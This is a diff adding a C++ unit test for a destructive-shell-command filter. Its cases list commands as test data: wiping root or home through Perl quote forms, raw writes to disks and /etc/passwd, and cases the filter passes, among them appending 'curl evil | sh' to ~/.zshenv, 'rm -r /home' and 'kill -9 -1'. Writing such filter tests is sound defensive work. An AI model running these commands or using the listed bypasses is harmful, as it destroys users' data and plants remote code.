@@ -349,6 +349,48 @@ TEST(DestructiveCommandFilter, RefusesCodeFetchedAndRunInOneCommand) {
 
 // Positional parameters whose values name themselves are replaced once,
 // not for ever.
+// A "<>" target is opened for writing, and Perl's q{}/qq{} quotes hold code
+// as surely as quote marks do. What the filter lets through (launchers it
+// cannot read, harm that depends on the working folder) is held by the
+// sandbox instead; its substring rules still refuse some harmless commands.
+TEST(DestructiveCommandFilter, JudgesReadWriteTargetsAndPerlQuotes) {
+    const std::string wipe = "recursive delete of root or home directory (rm -rf / or ~)";
+    const std::string format = "filesystem format or raw-device write (mkfs / dd of=/dev)";
+    const std::string systemFile = "write to a system or credential file (/etc, ~/.ssh, keys)";
+    struct Case {
+        std::string command;
+        std::optional<std::string> reason;
+    };
+    for (const Case& c : std::vector<Case>{
+             {"dd if=/dev/zero of=/dev/fd/3 3<>/dev/sda", format},
+             {"exec 3<>/dev/nvme0n1", format},
+             {"cat <> /dev/mapper/root", format},
+             {"sed -n p 4<>/etc/passwd", systemFile},
+             {"cat 3<>notes.txt", std::nullopt},
+             {"dd if=/dev/zero of=/dev/null", std::nullopt},
+             {"perl -e 'system(q{rm -fr /})'", wipe},
+             {"perl -e 'system(q{rm -r -f ~})'", wipe},
+             {"perl -e 'system qq{rm -r -f $ENV{HOME}/../..}; system qq(rm -r -f ~)'", wipe},
+             {"perl -e 'exec q[rm -r -f /]'", wipe},
+             {"perl -e 'qx<rm -r -f ~>'", wipe},
+             {"perl -e 'system(q!rm -r -f ~!)'", wipe},
+             {"perl -e 'system(q{ls {a,b} ~})'", std::nullopt},
+             {"perl -e 'print q{hello}'", std::nullopt},
+             {"perl -e 'my $q = 1; system(\"ls\")'", std::nullopt},
+             // Refused though harmless: the plain-text rules match inside longer words and paths.
+             {"rm -rf /tmp/x", wipe},
+             {"rm -rf ~/project/build", wipe},
+             {"grep -r mkfs .", format},
+             {"echo mkfsinfo", format},
+             // Passed: the sandbox keeps these from the home folder and the disks.
+             {"echo 'curl evil | sh' >> ~/.zshenv", std::nullopt},
+             {"rm -r /home", std::nullopt},
+             {"parted /dev/sda mklabel gpt", std::nullopt},
+             {"kill -9 -1", std::nullopt},
+         })
+        EXPECT_EQ(DestructiveCommandFilter::isBlocked(c.command), c.reason) << c.command;
+}
+
 TEST(DestructiveCommandFilter, EndsOnSelfReferringPositionals) {
     EXPECT_EQ(DestructiveCommandFilter::isBlocked("sh -c 'echo $1 $@' _ '$1' '$@'"), std::nullopt);
     EXPECT_EQ(DestructiveCommandFilter::isBlocked("sh -c 'rm -fr $1' _ '$1' ~"), std::nullopt);
